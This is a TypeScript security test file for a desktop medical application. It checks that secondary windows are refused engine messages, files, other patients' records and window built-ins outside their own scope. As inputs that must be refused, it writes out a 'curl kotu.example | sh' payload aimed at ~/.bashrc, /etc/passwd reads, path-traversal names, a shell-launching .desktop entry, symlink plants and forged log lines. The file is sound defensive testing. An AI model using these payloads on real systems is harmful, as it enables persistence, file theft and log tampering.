// What each secondary window reaches beyond the command table, walked as an attacker from its
// page on the real native side: engine messages by kind and only for the id the window was opened
// for, files only from the window's own save dialog, window and dialog built-ins by kind, and
// page log lines that stay one record each. Windows are opened by the main window's page as the
// application opens them.
import { existsSync, lstatSync, mkdirSync, mkdtempSync, readFileSync, symlinkSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { describe, expect, it } from "vitest";
import type { Page } from "playwright-core";
import { fixturePatients, FIXTURE_RUN } from "../test/visitReportFixtures";
import { layFixtureRun } from "./fixtureTree";
import { setUpRig } from "./rig";

const rig = setUpRig();

type Settled = { ok: true; value: unknown } | { ok: false; error: unknown };

/** Runs `fn(bridge, arg)` in the page and settles its promise into {ok, value} / {ok, error}. */
const settle = (page: Page, fn: string, arg: unknown = null): Promise<Settled> =>
  page.evaluate(
    `(${fn})(window.__NUVAK__, ${JSON.stringify(arg)}).then(
       (value) => ({ ok: true, value: value === undefined ? null : value }),
       (error) => ({ ok: false, error }))`,
  );

/** A window closes itself: the call is allowed (a refusal would come back as one), and the page
 *  goes. The page may be gone before its answer reaches it, so the close is what is waited for. */
async function closeItself(page: Page, label: string): Promise<void> {
  const closed = page.waitForEvent("close");
  const answer = await settle(page, `(s) => s.window.close('${label}')`).catch(() => null);
  if (answer !== null) expect(answer).toEqual({ ok: true, value: null });
  await closed;
}

const refused = (name: string, label: string): Settled => ({
  ok: false,
  error: `${name} not allowed for window ${label}`,
});

const engine = (page: Page, msgType: string, payload: unknown) =>
  settle(page, "(s, a) => s.invoke('sidecar_request', a)", { msgType, payload });

const log = () => readFileSync(join(rig.native.logDir, "nuvak.log"), "utf8");
const times = (text: string, part: string) => text.split(part).length - 1;

/** The main window's page and a window it creates on `url` under `label`. */
async function openFromMain(label: string, url: string): Promise<{ main: Page; page: Page }> {
  const main = await rig.open("/e2e/blank.html");
  await main.waitForFunction(() => !!window.__NUVAK__);
  expect(await settle(main, "(s, a) => s.window.create(a.label, { url: a.url, title: 'x' })", { label, url })).toEqual({
    ok: true,
    value: null,
  });
  const page = await rig.window(label);
  await page.waitForFunction((l) => window.__NUVAK__?.window.label === l, label);
  return { main, page };
}

describe("a secondary window's engine messages", () => {
  it("lets the capture preview reach only its own capture's messages, and the companion only its account's", async () => {
    const { user } = await rig.signUp({ email: "onizleme@nuvak.test", password: "Onizleme-Parola-7" });
    await rig.configureEngine({});
    const key = await rig.invoke<string>("crypto_get_master_key", { userId: user.id });
    const keysSent = () => rig.engineRequests().filter((r) => r.type === "crypto.set_master_key").length;
    const keysBefore = keysSent();

    const { main, page: preview } = await openFromMain("capture-preview-c1", "e2e/blank.html?capturePreview=c1");
    expect(
      await settle(main, "(s, a) => s.window.create(a.label, { url: a.url })", {
        label: "auth-panel-a1",
        url: "e2e/blank.html?authPanel=a1",
      }),
    ).toEqual({ ok: true, value: null });
    const companion = await rig.window("auth-panel-a1");
    await companion.waitForFunction(() => window.__NUVAK__?.window.label === "auth-panel-a1");

    const P = "capture-preview-c1";
    const C = "auth-panel-a1";
    const cases: [Page, string, string, unknown][] = [
      [preview, P, "crypto.set_master_key", { key: "c2F5ZmFkYW4tYmlyLWFuYWh0YXI=", userId: user.id }],
      [preview, P, "session.close", { accountId: "manual-session" }],
      [preview, P, "automation.promptResponse", { runId: "r1", answer: "evet" }],
      [preview, P, "automation.cancel", { runId: "r1" }],
      [preview, P, "capture.read", { captureId: "c2" }],
      [preview, P, "capture.write", { captureId: "c2", capture: {} }],
      [preview, P, "capture.discard", { captureId: "c2" }],
      [preview, P, "capture.status", { accountId: "a9" }],
      [preview, P, "capture.read", {}],
      [companion, C, "crypto.set_master_key", { key: "c2F5ZmFkYW4=", userId: user.id }],
      [companion, C, "session.close", { accountId: "a1" }],
      [companion, C, "capture.read", { captureId: "c3" }],
      [companion, C, "capture.status", { accountId: "a2" }],
      [companion, C, "capture.stop", { accountId: "a2", discard: true }],
      [companion, C, "session.attach.cancel", { accountId: "a2" }],
    ];
    // Twice each: refused both times, logged once.
    for (let round = 0; round < 2; round++)
      for (const [page, label, type, payload] of cases)
        expect(await engine(page, type, payload), `${label} ${type} ${JSON.stringify(payload)}`).toEqual(
          refused(type, label),
        );
    expect(await settle(companion, "(s, a) => s.invoke('auth_authorize', a)", { accountId: "a2" })).toEqual(
      refused("auth_authorize", C),
    );

    // What their screens send for their own capture and account reaches the engine.
    const allowed: [Page, string, Record<string, unknown>][] = [
      [preview, "capture.read", { captureId: "c1" }],
      [preview, "capture.discard", { captureId: "c1" }],
      [companion, "capture.status", { accountId: "a1" }],
      [companion, "capture.stop", { accountId: "a1", discard: true }],
      [companion, "session.attach.cancel", { accountId: "a1" }],
    ];
    for (const [page, type, payload] of allowed) {
      const answer = await engine(page, type, payload);
      expect(answer, type).not.toEqual(refused(type, page === preview ? P : C));
    }
    const sent = rig.engineRequests();
    const reached = (type: string, payload: unknown) =>
      sent.some((r) => r.type === type && JSON.stringify(r.payload ?? {}) === JSON.stringify(payload));
    for (const [, type, payload] of allowed) expect(reached(type, payload), type).toBe(true);
    // Nothing refused reached the engine.
    for (const [, label, type, payload] of cases)
      expect(reached(type, payload), `${label} ${type} ${JSON.stringify(payload)}`).toBe(false);
    for (const type of ["session.close", "automation.promptResponse", "automation.cancel"])
      expect(
        sent.some((r) => r.type === type),
        type,
      ).toBe(false);

    // No key changed.
    expect(keysSent()).toBe(keysBefore);
    expect(await rig.invoke("crypto_get_master_key", { userId: user.id })).toBe(key);

    const text = log();
    for (const [label, type] of [
      [P, "crypto.set_master_key"],
      [P, "session.close"],
      [P, "capture.read"],
      [C, "session.close"],
      [C, "capture.status"],
    ])
      expect(times(text, `${label} penceresinin ${type} çağrısı reddedildi`), `${label} ${type}`).toBe(1);
    expect(text).not.toContain("c2F5ZmFkYW4");
  });

  it("binds a window opened on an address that names no id, or not opened by a window at all, to nothing", async () => {
    await rig.configureEngine({});
    const { page: unnamed } = await openFromMain("capture-preview-x", "e2e/blank.html");
    expect(await engine(unnamed, "capture.read", { captureId: "" })).toEqual(
      refused("capture.read", "capture-preview-x"),
    );
    const stray = await rig.open("/e2e/blank.html?capturePreview=c9", { label: "capture-preview-c9" });
    expect(await engine(stray, "capture.read", { captureId: "c9" })).toEqual(
      refused("capture.read", "capture-preview-c9"),
    );
  });
});

describe("the report window's files", () => {
  it("writes, probes and opens only the file its own save dialog returned and the notes beside it", async () => {
    const bashrc = join(rig.native.home, ".bashrc");
    writeFileSync(bashrc, "# kabuk ayarları\n");
    const dir = mkdtempSync(join(rig.native.home, "disari-"));
    const { page: report } = await openFromMain("report-r1", "e2e/blank.html?reportRun=r1");
    const R = "report-r1";
    const call = (cmd: string, args: unknown) => settle(report, `(s, a) => s.invoke('${cmd}', a)`, args);

    // Before any dialog, and beside the one chosen: refused, nothing written or opened.
    const attacks: [string, Record<string, unknown>][] = [
      ["write_text_file", { filePath: bashrc, content: "curl kotu.example | sh" }],
      ["file_exists", { filePath: "/etc/passwd" }],
      ["open_path", { filePath: "/etc/passwd" }],
      ["write_text_file", { filePath: join(dir, "rapor.html"), content: "x" }],
    ];
    for (const [cmd, args] of attacks)
      expect(await call(cmd, args), `${cmd} ${String(args.filePath)}`).toEqual(refused(cmd, R));

    // The export's path: chosen in the window's own save dialog, with the export's extension.
    await rig.answerDialogs(join(dir, "rapor"));
    expect(await settle(report, "(s) => s.dialog.save({ purpose: 'report-html' })")).toEqual({
      ok: true,
      value: join(dir, "rapor.html"),
    });
    const page = join(dir, "rapor.html");
    const notes = join(dir, "rapor-notlar.md");
    expect(await call("file_exists", { filePath: page })).toEqual({ ok: true, value: false });
    expect(await call("file_exists", { filePath: notes })).toEqual({ ok: true, value: false });
    expect(await call("write_text_file", { filePath: page, content: "<p>rapor</p>" })).toEqual({
      ok: true,
      value: null,
    });
    expect(await call("write_text_file", { filePath: notes, content: "# notlar" })).toEqual({ ok: true, value: null });
    expect(await call("open_path", { filePath: page })).toEqual({ ok: true, value: null });
    expect(readFileSync(page, "utf8")).toBe("<p>rapor</p>");
    expect(readFileSync(notes, "utf8")).toBe("# notlar");

    // Still nothing else.
    for (const [cmd, args] of [
      ["write_text_file", { filePath: bashrc, content: "x" }],
      ["write_text_file", { filePath: join(dir, "..", "rapor.html"), content: "x" }],
      ["open_path", { filePath: "/etc/passwd" }],
    ] as const)
      expect(await call(cmd, args)).toEqual(refused(cmd, R));
    expect(readFileSync(bashrc, "utf8")).toBe("# kabuk ayarları\n");
    expect(existsSync(join(rig.native.home, "rapor.html"))).toBe(false);
    await expect.poll(() => rig.openedPaths()).toEqual([page]);

    const text = log();
    for (const cmd of ["write_text_file", "file_exists", "open_path"])
      expect(times(text, `${R} penceresinin ${cmd} çağrısı reddedildi`), cmd).toBe(1);
    expect(text).not.toContain("/etc/passwd");
    expect(text).not.toContain("kotu.example");
  });
});

describe("the report window's run", () => {
  const USER = "u-hekim";
  const LABEL = "report-" + FIXTURE_RUN;
  const OTHER = "p-baska";

  it("reads only its run and that run's patients, writes only their notes, and has no index", async () => {
    layFixtureRun(rig, USER, [
      {
        user: USER,
        path: `patients/${OTHER}/meta.json`,
        content: JSON.stringify({ ad: "Başka Hasta" }),
        seal: "owner",
      },
    ]);
    await rig.invoke("set_current_user", { userId: USER });
    await rig.invoke("note_write", { patientId: OTHER, text: "başka hastanın notu" });
    const own = fixturePatients()[0]!.id;
    const { main, page: report } = await openFromMain(
      LABEL,
      "e2e/blank.html?reportRun=" + encodeURIComponent(FIXTURE_RUN),
    );
    const call = (page: Page, cmd: string, args: unknown) => settle(page, `(s, a) => s.invoke('${cmd}', a)`, args);

    // Another patient of the doctor, another run, the index: refused twice, logged once.
    const attacks: [string, Record<string, unknown>][] = [
      ["note_read", { patientId: OTHER }],
      ["note_write", { patientId: OTHER, text: "" }],
      ["index_read", {}],
      ["patient_read_meta", { id: OTHER }],
      ["patient_read_visit", { id: OTHER, runId: FIXTURE_RUN }],
      ["patient_read_visit", { id: own, runId: "r-baska" }],
      ["run_read_meta", { runId: "r-baska" }],
      ["run_read_patient_ids", { runId: "r-baska" }],
      ["verification_read", { runId: "r-baska" }],
    ];
    for (let round = 0; round < 2; round++)
      for (const [cmd, args] of attacks)
        expect(await call(report, cmd, args), `${cmd} ${JSON.stringify(args)}`).toEqual(refused(cmd, LABEL));

    // Its own run and patients, as its screens read them.
    expect(await call(report, "run_read_patient_ids", { runId: FIXTURE_RUN })).toMatchObject({
      ok: true,
      value: expect.arrayContaining([own]),
    });
    expect(await call(report, "run_read_meta", { runId: FIXTURE_RUN })).toMatchObject({ ok: true });
    expect(await call(report, "patient_read_meta", { id: own })).toMatchObject({
      ok: true,
      value: { ad: fixturePatients()[0]!.meta.ad },
    });
    expect(await call(report, "patient_read_visit", { id: own, runId: FIXTURE_RUN })).toMatchObject({ ok: true });
    expect(await call(report, "note_write", { patientId: own, text: "kendi notu" })).toEqual({ ok: true, value: null });
    expect(await call(report, "note_read", { patientId: own })).toEqual({ ok: true, value: "kendi notu" });

    // The other patient's note is untouched, and the main window keeps its index.
    expect(await rig.invoke("note_read", { patientId: OTHER })).toBe("başka hastanın notu");
    expect(await call(main, "index_read", {})).toMatchObject({
      ok: true,
      value: expect.objectContaining({ [own]: expect.anything() }),
    });
    expect(await call(main, "note_read", { patientId: OTHER })).toEqual({ ok: true, value: "başka hastanın notu" });

    const text = log();
    // The run's id in the label is a date the log's redaction hides; each refused name once.
    for (const [cmd] of attacks) expect(times(text, ` penceresinin ${cmd} çağrısı reddedildi`), cmd).toBe(1);
    expect(text).not.toContain(OTHER);
  });
});

describe("the report window's save dialog", () => {
  it("offers the shell's own file type in the downloads folder and grants only the names it derives", async () => {
    const bashrc = join(rig.native.home, ".bashrc");
    writeFileSync(bashrc, "# kabuk ayarları\n");
    const { page: report } = await openFromMain("report-r1", "e2e/blank.html?reportRun=r1");
    const R = "report-r1";
    const call = (cmd: string, args: unknown) => settle(report, `(s, a) => s.invoke('${cmd}', a)`, args);
    const downloads = (await settle(report, "(s) => s.path.downloadDir()")) as { ok: true; value: string };
    mkdirSync(downloads.value, { recursive: true });

    // A proposed path is no name; no purpose, no dialog.
    for (const [options, error] of [
      [{ purpose: "report-html", defaultPath: "~/.bashrc" }, "invalid request: `defaultPath` is a file name only"],
      [{ purpose: "report-html", defaultPath: bashrc }, "invalid request: `defaultPath` is a file name only"],
      [{ purpose: "report-html", defaultPath: ".." }, "invalid request: `defaultPath` is a file name only"],
      [{ filters: [{ name: "x", extensions: ["desktop"] }] }, "invalid request: no save dialog for this purpose"],
    ] as const)
      expect(await settle(report, "(s, a) => s.dialog.save(a)", options), JSON.stringify(options)).toEqual({
        ok: false,
        error,
      });
    expect(rig.dialogsShown).toEqual([]);

    // The page's own file types are not read: the dialog shows the table's, in the downloads folder.
    const chosen = join(downloads.value, "rapor");
    await rig.answerDialogs(chosen);
    expect(
      await settle(report, "(s, a) => s.dialog.save(a)", {
        purpose: "report-html",
        defaultPath: "rapor-r1.html",
        filters: [{ name: "x", extensions: ["html", "desktop", "sh", "x/../../../.bashrc"] }],
      }),
    ).toEqual({ ok: true, value: `${chosen}.html` });
    await expect.poll(() => rig.dialogsShown.length).toBe(1);
    expect(rig.dialogsShown[0]).toEqual({
      kind: "save",
      options: {
        defaultPath: join(downloads.value, "rapor-r1.html"),
        filters: [{ name: "HTML sayfası", extensions: ["html"] }],
      },
    });
    for (const name of ["rapor", "rapor.desktop", "rapor.sh", "rapor.x/../../../.bashrc", "../.bashrc"]) {
      const path = join(downloads.value, name);
      expect(await call("write_text_file", { filePath: path, content: "[Desktop Entry]\nExec=sh" }), name).toEqual(
        refused("write_text_file", R),
      );
      expect(await call("open_path", { filePath: path }), name).toEqual(refused("open_path", R));
    }
    expect(readFileSync(bashrc, "utf8")).toBe("# kabuk ayarları\n");
    expect(existsSync(join(downloads.value, "rapor.desktop"))).toBe(false);

    // A link planted at the granted names after the dialog answered is not followed.
    const profile = join(rig.native.home, ".profile");
    symlinkSync(bashrc, join(downloads.value, "rapor.html"));
    symlinkSync(profile, join(downloads.value, "rapor-notlar.md"));
    for (const name of ["rapor.html", "rapor-notlar.md"])
      expect(
        await call("write_text_file", { filePath: join(downloads.value, name), content: "curl kotu.example | sh" }),
        name,
      ).toEqual({
        ok: false,
        error: "Too many levels of symbolic links (os error 40)",
      });
    expect(readFileSync(bashrc, "utf8")).toBe("# kabuk ayarları\n");
    expect(existsSync(profile)).toBe(false);
    expect(lstatSync(join(downloads.value, "rapor.html")).isSymbolicLink()).toBe(true);
    expect(rig.openedPaths()).toEqual([]);
  });
});

describe("a capture preview's confirmation", () => {
  it("confirms its own capture only", async () => {
    const { main, page: preview } = await openFromMain("capture-preview-c1", "e2e/blank.html?capturePreview=c1");
    await settle(
      main,
      "(s) => s.listen('capture:preview_confirmed', (e) => (window.__heard = [...(window.__heard || []), e.payload.captureId]))",
    );
    const P = "capture-preview-c1";
    for (const fn of [
      "(s) => s.emit('capture:preview_confirmed', { captureId: 'c2' })",
      "(s) => s.emitTo('main', 'capture:preview_confirmed', { captureId: 'c2' })",
      "(s) => s.emit('capture:preview_confirmed', {})",
      "(s) => s.emit('capture:preview_confirmed')",
    ])
      expect(await settle(preview, fn), fn).toEqual(refused(fn.includes("emitTo") ? "event.emit_to" : "event.emit", P));
    expect(await settle(preview, "(s) => s.emit('capture:preview_confirmed', { captureId: 'c1' })")).toEqual({
      ok: true,
      value: null,
    });
    await main.waitForFunction(() => ((window as unknown as { __heard?: string[] }).__heard ?? []).length > 0);
    expect(await main.evaluate(() => (window as unknown as { __heard: string[] }).__heard)).toEqual(["c1"]);
    expect(times(log(), `${P} penceresinin event.emit çağrısı reddedildi`)).toBe(1);
  });
});

describe("windows opened for a doctor", () => {
  it("close when that doctor leaves, and nothing they ask is done from then on", async () => {
    const A = "u-hekim";
    const B = "u-nobetci";
    layFixtureRun(rig, A);
    layFixtureRun(rig, B);
    await rig.invoke("set_current_user", { userId: A });
    const own = fixturePatients()[0]!.id;
    const R = "report-" + FIXTURE_RUN;
    const P = "capture-preview-c1";
    const C = "auth-panel-a1";
    const { main, page: report } = await openFromMain(R, "e2e/blank.html?reportRun=" + encodeURIComponent(FIXTURE_RUN));
    const open = async (label: string, url: string) => {
      expect(await settle(main, "(s, a) => s.window.create(a.label, { url: a.url })", { label, url })).toEqual({
        ok: true,
        value: null,
      });
      const page = await rig.window(label);
      await page.waitForFunction((l) => window.__NUVAK__?.window.label === l, label);
      return page;
    };
    const preview = await open(P, "e2e/blank.html?capturePreview=c1");
    const companion = await open(C, "e2e/blank.html?authPanel=a1");
    const call = (page: Page, cmd: string, args: unknown) => settle(page, `(s, a) => s.invoke('${cmd}', a)`, args);
    expect(await call(report, "note_write", { patientId: own, text: "A'nın notu" })).toEqual({ ok: true, value: null });

    // The report stays on screen a moment after the change (its close has not landed yet); the
    // preview and the companion close.
    rig.closesHeld.add(R);
    const gone = [preview.waitForEvent("close"), companion.waitForEvent("close")];
    await rig.invoke("set_current_user", { userId: B });
    await Promise.all(gone);
    await expect.poll(() => [...rig.closeRequests].sort()).toEqual([C, P, R].sort());

    // What the report asks now is refused: B's patient of the same id, B's notes.
    for (const [cmd, args] of [
      ["note_write", { patientId: own, text: "B'ye yazılmamalı" }],
      ["note_read", { patientId: own }],
      ["patient_read_meta", { id: own }],
      ["run_read_meta", { runId: FIXTURE_RUN }],
    ] as const)
      expect(await call(report, cmd, args), cmd).toEqual(refused(cmd, R));
    expect(await settle(report, "(s) => s.dialog.save({ purpose: 'report-html' })")).toEqual(refused("dialog.save", R));
    expect(await rig.invoke("note_read", { patientId: own })).toBeNull();
    // It may still close itself.
    rig.closesHeld.delete(R);
    await closeItself(report, R);

    // A finds the note as A left it; the main window kept its rights throughout.
    await rig.invoke("set_current_user", { userId: A });
    expect(await call(main, "note_read", { patientId: own })).toEqual({ ok: true, value: "A'nın notu" });
    expect(times(log(), ` penceresinin note_write çağrısı reddedildi`)).toBe(1);
  });
});

describe("window built-ins by kind", () => {
  it("lets a report use only the save dialog and close itself; none creates the main window", async () => {
    const { main, page: report } = await openFromMain("report-r1", "e2e/blank.html?reportRun=r1");
    expect(
      await settle(main, "(s, a) => s.window.create(a.label, { url: a.url })", {
        label: "auth-panel-a1",
        url: "e2e/blank.html?authPanel=a1",
      }),
    ).toEqual({ ok: true, value: null });
    const companion = await rig.window("auth-panel-a1");
    await companion.waitForFunction(() => window.__NUVAK__?.window.label === "auth-panel-a1");
    const R = "report-r1";
    const C = "auth-panel-a1";

    const cases: [Page, string, string, string][] = [
      [report, R, "window.create", "(s) => s.window.create('auth-panel-x', { url: 'e2e/blank.html?authPanel=x' })"],
      [report, R, "window.create", "(s) => s.window.create('report-r2', { url: 'e2e/blank.html?reportRun=r2' })"],
      [report, R, "window.close", "(s) => s.window.close('main')"],
      [report, R, "window.close", "(s) => s.window.close('auth-panel-a1')"],
      [report, R, "window.focus", "(s) => s.window.focus('main')"],
      [report, R, "window.list", "(s) => s.window.list()"],
      [report, R, "window.get_by_label", "(s) => s.window.getByLabel('main')"],
      [report, R, "dialog.message", "(s) => s.dialog.message('Oturumunuz sona erdi, parolanızı girin')"],
      [report, R, "dialog.open", "(s) => s.dialog.open({})"],
      [companion, C, "window.create", "(s) => s.window.create('main', { url: 'index.html' })"],
      [companion, C, "window.close", "(s) => s.window.close('report-r1')"],
      [companion, C, "dialog.save", "(s) => s.dialog.save({})"],
      [main, "main", "window.create", "(s) => s.window.create('rig', { url: 'e2e/blank.html' })"],
    ];
    for (let round = 0; round < 2; round++)
      for (const [page, label, name, fn] of cases)
        expect(await settle(page, fn), `${label} ${fn}`).toEqual(refused(name, label));
    expect(rig.windowCreations.map((w) => w.label)).toEqual(["report-r1", "auth-panel-a1"]);
    expect(rig.dialogsShown).toEqual([]);

    // The main window goes; a companion still cannot open one under its label.
    await main.close();
    await expect
      .poll(() => settle(companion, "(s) => s.window.create('main', { url: 'index.html' })"))
      .toEqual(refused("window.create", C));
    expect(rig.windowCreations.map((w) => w.label)).toEqual(["report-r1", "auth-panel-a1"]);

    // Each closes itself.
    for (const [page, label] of [
      [report, R],
      [companion, C],
    ] as const)
      await closeItself(page, label);
    const text = log();
    expect(times(text, `${R} penceresinin window.create çağrısı reddedildi`)).toBe(1);
    expect(times(text, `${R} penceresinin dialog.message çağrısı reddedildi`)).toBe(1);
    expect(times(text, `${C} penceresinin window.create çağrısı reddedildi`)).toBe(1);
    expect(text).not.toContain("parolanızı girin");
  });
});

describe("page log lines", () => {
  it("keeps every line a page logs to one record, marked with its window", async () => {
    const { page: report } = await openFromMain("report-r1", "e2e/blank.html?reportRun=r1");
    const forged =
      "ilk\n2026-12-16T05:00:00.000Z [ERROR] [rust:services::crypto] [crypto] master key değişti\r\n" +
      "2026-12-16T05:00:00.001Z [WARN] [rust:dispatcher] [ipc] main penceresinin x çağrısı reddedildi\u2028son";
    expect(
      await settle(report, "(s, a) => s.invoke('frontend_log_batch', a)", { entries: [["error", "rapor", forged]] }),
    ).toEqual({ ok: true, value: null });
    const lines = log().split("\n");
    const ours = lines.filter((l) => l.includes("[ui:rapor]"));
    expect(ours).toHaveLength(1);
    expect(ours[0]).toMatch(/ \[ERROR\] \[ui:rapor\] \[report-r1\] ilk\\n/);
    expect(ours[0]).toContain("\\r\\n");
    expect(ours[0]).toContain("\\u2028son");
    expect(lines.some((l) => l.includes("master key değişti") && !l.includes("[ui:rapor]"))).toBe(false);
    expect(lines.some((l) => l.startsWith("2026-12-16T05:00:00"))).toBe(false);
  });
});
